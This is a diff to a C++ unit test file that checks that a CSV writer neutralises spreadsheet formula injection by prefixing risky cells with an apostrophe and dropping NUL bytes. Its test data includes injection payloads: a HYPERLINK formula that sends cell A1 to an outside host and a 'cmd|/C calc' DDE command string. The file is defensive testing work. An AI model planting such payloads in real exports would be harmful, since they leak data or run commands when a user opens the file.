@@ -44,17 +44,43 @@ TEST(CsvWriter, QuotesOnlyCommasQuotesAndLineBreaks) {
         {"", "\n"},
         {"GTIN, UPC, EAN, or ISBN", "\"GTIN, UPC, EAN, or ISBN\"\n"},
         {"27\" ekran", "\"27\"\" ekran\"\n"},
-        {"\r", "\"\r\"\n"},
+        {"\r", "\"'\r\"\n"},
         {"\n", "\"\n\"\n"},
         {"satır 1\nsatır 2", "\"satır 1\nsatır 2\"\n"},
         {"a;b\tc", "a;b\tc\n"},
         {"  boşluklu  ", "  boşluklu  \n"},
         {"Çağrı Şık İğne", "Çağrı Şık İğne\n"},
-        {"=1+1", "=1+1\n"},
+        {"=1+1", "'=1+1\n"},
     };
     for (const auto& c : cases) {
         EXPECT_EQ(written([&](CsvWriter& w) { w.write_record({c.cell}); }), c.bytes) << c.cell;
     }
+}
+
+TEST(CsvWriter, TextCellsAreNeverFormulasOrNulBytesAndNumbersStayNumbers) {
+    struct Case {
+        std::string cell;
+        std::string bytes;
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://x/\"&A1,\"x\")", "\"'=HYPERLINK(\"\"http://x/\"\"&A1,\"\"x\"\")\"\n"},
+        {"+1+cmd|/C calc!A0", "'+1+cmd|/C calc!A0\n"},
+        {"-2+3", "'-2+3\n"},
+        {"@SUM(A1)", "'@SUM(A1)\n"},
+        {"\tx", "'\tx\n"},
+        {"\rx", "\"'\rx\"\n"},
+        {"a=b", "a=b\n"},
+        {" =1", " =1\n"},
+        {"'=1", "'=1\n"},
+        {std::string("a\0b\0", 4), "ab\n"},
+        {std::string("\0=1", 3), "'=1\n"},
+        {std::string(1, '\0'), "\n"},
+    };
+    for (const auto& c : cases) {
+        EXPECT_EQ(written([&](CsvWriter& w) { w.write_record({c.cell}); }), c.bytes) << c.cell;
+    }
+    const NumberText minus = integer_text(-5), fraction = real_text(-0.25);
+    EXPECT_EQ(written([&](CsvWriter& w) { w.write_record({minus, fraction, "-5"}); }), "-5,-0.25,'-5\n");
 }
 
 TEST(CsvWriter, RecordsAreCommaSeparatedAndEndInALineFeed) {
